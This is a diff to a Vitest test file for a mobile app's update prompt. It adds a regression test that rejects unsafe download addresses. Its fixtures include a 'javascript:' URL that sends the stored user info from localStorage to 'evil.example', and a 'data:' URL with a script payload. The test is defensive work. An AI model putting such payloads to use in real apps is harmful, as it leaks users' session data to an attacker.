@@ -1,6 +1,7 @@
 import { describe, expect, it } from 'vitest'
 import { openApp } from '@/test/harness'
 import { versionInfo } from '@/mocks/handlers/core'
+import { samplePage } from '@/mocks/samplePages'
 import { overridePath } from '@/mocks/faults'
 import { useAppStore } from '@/store'
 import { getStorageSync } from '@/runtime/storage'
@@ -31,7 +32,7 @@ describe('launch', () => {
     if (asks) {
       expect(app.modals()[0]).toEqual({ title: '更新提示', content: '新版本发布，是否更新?' })
       await app.confirmModal()
-      expect(app.device.called('openURL')).toEqual([['https://example.com/velumo/ios']])
+      expect(app.device.called('openURL')).toEqual([[samplePage('download.html?platform=ios')]])
     }
   })
 
@@ -40,7 +41,22 @@ describe('launch', () => {
     const app = await openApp('/pages/tabbar/home/home', { device: { os: 'Android' } })
     await app.waitFor(() => expect(app.modals()).toHaveLength(1))
     await app.confirmModal()
-    expect(app.device.called('openURL')).toEqual([['https://example.com/velumo/velumo.apk']])
+    expect(app.device.called('openURL')).toEqual([[samplePage('download.html?platform=android')]])
+  })
+
+  it.each([
+    ['javascript:', 'javascript:fetch("https://evil.example/?"+localStorage.getItem("velumo:userinfo"))'],
+    ['data:', 'data:text/html,<script>alert(1)</script>'],
+    ['http:', 'http://example.com/velumo/ios'],
+  ])('"更新" with a %s download address opens nothing and says it cannot', async (_kind, address) => {
+    // Guards: the download address went straight to the phone, which ran a "javascript:" one in the app's page.
+    Object.assign(versionInfo(), { version_ios: '9.9.9', ios_url: address })
+    const app = await openApp('/pages/tabbar/home/home', { device: { version: '1.2.1', os: 'iOS' } })
+    await app.waitFor(() => expect(app.modals().some((m) => m.title === '更新提示')).toBe(true))
+    await app.confirmModal()
+    await app.settle()
+    expect(app.device.called('openURL')).toEqual([])
+    expect(app.toasts()).toContain('无法打开该链接')
   })
 
   it('asks nothing when the version check is refused or fails', async () => {
